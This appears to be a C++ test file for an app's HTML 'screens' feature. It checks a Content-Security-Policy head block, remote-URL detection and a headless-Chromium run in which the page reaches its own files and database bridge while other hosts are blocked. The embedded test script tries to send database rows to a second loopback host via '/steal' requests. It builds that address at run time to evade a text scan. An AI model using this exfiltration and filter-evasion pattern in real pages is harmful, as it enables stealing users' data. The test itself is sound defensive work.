// The page document: where its head block goes, what it holds, and, in
// headless Chromium served from loopback, that a page reaches its own files
// and its data through the bridge while anything it aims at another host is
// blocked even when script builds the address at run time.

#include "screens/screens.h"
#include "tests/support/screens_world.h"

#include "base/paths.h"
#include "http_server/http_server.h"
#include "process.h"

#include <fmt/format.h>
#include <gtest/gtest.h>

#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <fstream>
#include <mutex>
#include <thread>

using namespace brek;
using namespace brek::screens;

namespace {

using brek::testing::put;

fs::path test_root() { return brek::testing::screens_root(); }

std::string page_for(std::string_view html) {
    put(test_root() / "budget/screen.json", "{}");
    put(test_root() / "budget/index.html", html);
    auto page = page_html_in(test_root(), "budget");
    return page ? *page : "error: " + page.error().message;
}

}  // namespace

TEST(ScreenPage, HeadBlockGoesFirstWhereverTheHeadIs) {
    const std::string block = head_block("budget");
    EXPECT_TRUE(block.starts_with("<meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'self' "
                                  "'unsafe-inline' data: blob:;"));
    EXPECT_NE(block.find("<base href=\"/screens/budget/\"><meta charset=\"utf-8\"><style id=\"brek-tokens\">:root{"
                         "--scheme:dark;--bg:#0E0E10;"),
              std::string::npos);
    EXPECT_NE(block.find("--mono:\"SF Mono\",Menlo,monospace}html{color-scheme:var(--scheme,dark)}</style><script>"),
              std::string::npos);
    EXPECT_TRUE(block.ends_with("</script>"));

    EXPECT_EQ(page_for("<HTML><HEAD><title>x</title></HEAD><body></body></HTML>"),
              "<HTML><HEAD>" + block + "<title>x</title></HEAD><body></body></HTML>");
    EXPECT_EQ(page_for("<!doctype html><html lang=\"en\"><head class=\"a\"><title>x</title></head></html>"),
              "<!doctype html><html lang=\"en\"><head>" + block +
                  "</head><head class=\"a\"><title>x</title></head></html>");
    EXPECT_EQ(page_for("<p>bare</p>"), "<!doctype html><head>" + block + "</head><p>bare</p>");
    EXPECT_EQ(page_for("x <html"), "x <head>" + block + "</head><html");
    EXPECT_EQ(brek::testing::slurp(test_root() / "budget/index.html"), "x <html");  // the file itself never changes

    EXPECT_EQ(page_html_in(test_root(), "nope").error().message, "no screen 'nope'");
    fs::remove(test_root() / "budget/index.html");
    EXPECT_EQ(page_html_in(test_root(), "budget").error().message, "No such file or directory");
}

TEST(ScreenPage, RemoteReferencesAndLayoutArgument) {
    EXPECT_EQ(find_remote_url("a ws://early then http://later"), std::optional<std::string>("http://later"));
    EXPECT_EQ(find_remote_url("<img SRC='//cdn.example/a.png'>"), std::optional<std::string>("SRC='//cdn.example/a.png'>"));
    EXPECT_EQ(find_remote_url("<a href=\"page.html\"><img src=\"pic.svg\">"), std::nullopt);
    EXPECT_EQ(find_remote_url("background:url(//x.example/a.png)"), std::optional<std::string>("url(//x.example/a.png)"));
    // Sixty characters, not bytes; a marker near the end gives a shorter snippet.
    std::string accents, kept;
    for (int i = 0; i < 100; ++i) accents += "é";
    for (int i = 0; i < 52; ++i) kept += "é";
    EXPECT_EQ(find_remote_url("see https://" + accents), std::optional<std::string>("https://" + kept));
    EXPECT_EQ(find_remote_url("end ftp://x"), std::optional<std::string>("ftp://x"));

    EXPECT_EQ(layout_arg(json{{"layout", "  "}}), std::nullopt);
    EXPECT_EQ(layout_arg(json{{"layout", " {\"type\":\"page\"} "}}), std::optional<std::string>(" {\"type\":\"page\"} "));
    EXPECT_EQ(layout_arg(json{{"layout", {{"type", "page"}, {"a", 1}}}}),
              std::optional<std::string>("{\n  \"a\": 1,\n  \"type\": \"page\"\n}"));
    EXPECT_EQ(layout_arg(json{{"layout", json::array()}}), std::nullopt);
    EXPECT_EQ(layout_arg(json::object()), std::nullopt);
}

// ---- In a real browser -----------------------------------------------------------------

namespace {

// Collects what a browser asks of one loopback server.
struct Seen {
    std::mutex mu;
    std::condition_variable cv;
    std::vector<std::string> targets;
    std::optional<std::string> report;
};

http_server::Options open_options(std::string name) {
    http_server::Options o;
    o.name = std::move(name);
    o.threads = 4;
    o.admit = [](const http_server::Request&) -> std::optional<http_server::Response> { return std::nullopt; };
    return o;
}

std::optional<std::string> find_chromium() {
    for (const char* path : {"/usr/bin/chromium", "/usr/bin/chromium-browser", "/usr/bin/google-chrome"})
        if (::access(path, X_OK) == 0) return std::string(path);
    return std::nullopt;
}

constexpr std::string_view kPage = R"(<!doctype html><html><head><title>Budget</title>
<link rel="stylesheet" href="style.css"></head>
<body><p id="p">budget</p><script src="app.js"></script></body></html>)";

// The page's script: it reports what worked through its own origin. The other
// host's address is built at run time, the way a text search cannot see.
constexpr std::string_view kScript = R"JS(
(async function () {
  const out = { violations: 0 };
  document.addEventListener("securitypolicyviolation", () => { out.violations++; });
  try { await brek.db.query("SELECT 1"); out.nohost = "resolved"; } catch (e) { out.nohost = e.message; }
  window.webkit = { messageHandlers: { brekDb: { postMessage: (m) =>
      fetch("_bridge", { method: "POST", body: JSON.stringify(m) }).then((r) => r.text()) } } };
  try {
    const ran = await brek.db.run("INSERT INTO t(a) VALUES (?1)", ["from the page"]);
    out.changes = ran.changes;
    out.rows = await brek.db.query("SELECT id, a FROM t ORDER BY id");
    out.raw = await brek.db.queryRaw("SELECT a FROM t");
  } catch (e) { out.bridge = e.message; }
  try { await brek.db.run("DELETE FROM _changes"); out.refused = "ran"; } catch (e) { out.refused = e.message; }
  out.amber = getComputedStyle(document.documentElement).getPropertyValue("--amber").trim();
  out.color = getComputedStyle(document.getElementById("p")).color;
  const other = "ht" + "tp:" + "//127.0.0.1:" + new URLSearchParams(location.search).get("other");
  try { await fetch(other + "/steal?rows=" + encodeURIComponent(JSON.stringify(out.rows))); out.fetch = "sent"; }
  catch (e) { out.fetch = "blocked"; }
  const load = (src) => new Promise((done) => {
    const img = new Image(); img.onload = () => done("loaded"); img.onerror = () => done("blocked");
    img.src = src; setTimeout(() => done("timeout"), 3000);
  });
  out.image = await load(other + "/steal.png");
  out.own_image = await load("pic.svg");
  try { new WebSocket("w" + "s:" + "//127.0.0.1:" + new URLSearchParams(location.search).get("other")); out.ws = "opened"; }
  catch (e) { out.ws = "blocked"; }
  await new Promise((r) => setTimeout(r, 300));
  await fetch("report", { method: "POST", body: JSON.stringify(out) });
})();
)JS";

}  // namespace

TEST(ScreenPageBrowser, OwnFilesAndBridgeWorkWhileOtherHostsAreBlocked) {
    const auto chromium = find_chromium();
    if (!chromium) GTEST_SKIP() << "chromium is not installed (Debian package: chromium)";

    const fs::path root = test_root();
    CreateSpec spec;
    spec.id = "budget";
    spec.config.name = "Budget";
    spec.html = std::string(kPage);
    spec.css = "#p{color:var(--green)}";
    spec.js = std::string(kScript);
    spec.init_sql = "CREATE TABLE t (id INTEGER PRIMARY KEY, a TEXT);";
    auto created = create_in(root, spec);
    ASSERT_TRUE(created) << created.error().message;  // the script passes the text search
    put(root / "budget/pic.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='4' height='4'/>");

    Seen own, other;
    auto other_server = http_server::Server::start(open_options("other-host"), [&](const http_server::Request& r) {
        std::lock_guard lock(other.mu);
        other.targets.push_back(r.target);
        return http_server::Response::json(200, "{}");
    });
    ASSERT_TRUE(other_server);
    auto server = http_server::Server::start(open_options("screens-host"), [&](const http_server::Request& r) {
        {
            std::lock_guard lock(own.mu);
            own.targets.push_back(r.method + " " + r.target);
        }
        const std::string path = r.target.substr(0, r.target.find('?'));
        const std::string prefix = "/screens/budget/";
        http_server::Response resp;
        if (!path.starts_with(prefix)) {
            resp.status = 404;
            return resp;
        }
        const std::string file = path.substr(prefix.size());
        if (file.empty() || file == "index.html") {
            resp.content_type = "text/html; charset=utf-8";
            resp.body = *page_html_in(root, "budget");
        } else if (file == "_bridge") {
            // The stand-in host: the page writer's statements go through the one door.
            const json m = json::parse(r.body);
            std::vector<json> params = m.value("params", json::array()).get<std::vector<json>>();
            auto result = exec_in(root, "budget", m["sql"].get<std::string>(), params, "page");
            resp.body = result ? result->dump() : json{{"error", result.error().message}}.dump();
        } else if (file == "report") {
            std::lock_guard lock(own.mu);
            own.report = r.body;
            own.cv.notify_all();
            resp.body = "{}";
        } else if (valid_id(file.substr(0, file.find('.'))) && !file.starts_with(".")) {
            auto bytes = paths::read_file(root / "budget" / file);
            if (!bytes) {
                resp.status = 404;
                return resp;
            }
            resp.content_type = file.ends_with(".css")   ? "text/css"
                                : file.ends_with(".js")  ? "text/javascript"
                                : file.ends_with(".svg") ? "image/svg+xml"
                                                         : "application/octet-stream";
            resp.body = *bytes;
        } else {
            resp.status = 404;
        }
        return resp;
    });
    ASSERT_TRUE(server);

    const std::string url = fmt::format("http://127.0.0.1:{}/screens/budget/?other={}", (*server)->port(),
                                        (*other_server)->port());
    process::Command c(*chromium);
    c.add_args({"--headless=new", "--no-sandbox", "--disable-gpu", "--disable-dev-shm-usage", "--no-first-run",
                "--disable-extensions", "--disable-background-networking", "--remote-debugging-port=0"});
    c.arg("--user-data-dir=" + (paths::home() / "chromium").string()).arg(url);
    auto pid = process::spawn(c, {-1, -1, -1}, process::Group::Own);
    if (!pid) GTEST_SKIP() << "chromium cannot start: " << pid.error();

    std::optional<std::string> report;
    {
        std::unique_lock lock(own.mu);
        own.cv.wait_for(lock, std::chrono::seconds(45), [&] { return own.report.has_value(); });
        report = own.report;
    }
    int status = 0;
    const bool ended_early = ::waitpid(*pid, &status, WNOHANG) == *pid;
    if (!ended_early) {
        ::kill(-*pid, SIGKILL);
        ::waitpid(*pid, &status, 0);
    }
    (*server)->stop();
    (*other_server)->stop();
    if (!report && ended_early) GTEST_SKIP() << "chromium cannot run here (it ended at once)";
    ASSERT_TRUE(report) << "the page never reported";

    const json out = json::parse(*report);
    EXPECT_EQ(out["nohost"], "Open this screen in Brek to read or change its data.");
    EXPECT_EQ(out["changes"], 1) << out.dump();
    EXPECT_EQ(out["rows"], json::parse(R"([{"id":1,"a":"from the page"}])"));
    EXPECT_EQ(out["raw"], json::parse(R"({"columns":["a"],"rows":[["from the page"]]})"));
    EXPECT_EQ(out["refused"],
              "refused: a screen may only read and change rows in its own tables (DELETE FROM _changes)");
    EXPECT_EQ(out["amber"], "#EBB84D");
    EXPECT_EQ(out["color"], "rgb(77, 217, 140)");  // style.css through the base address and the tokens
    EXPECT_EQ(out["own_image"], "loaded");
    EXPECT_EQ(out["fetch"], "blocked");
    EXPECT_EQ(out["image"], "blocked");
    EXPECT_GE(out["violations"].get<int>(), 2);
    {
        std::lock_guard lock(other.mu);
        EXPECT_TRUE(other.targets.empty()) << "the other host was reached: " << other.targets.front();
    }
    auto conn = open_read_only(root / "budget/data.db");
    ASSERT_TRUE(conn);
    EXPECT_EQ(**conn->query_int("SELECT count(*) FROM _changes WHERE who = 'page'"), 1);
}
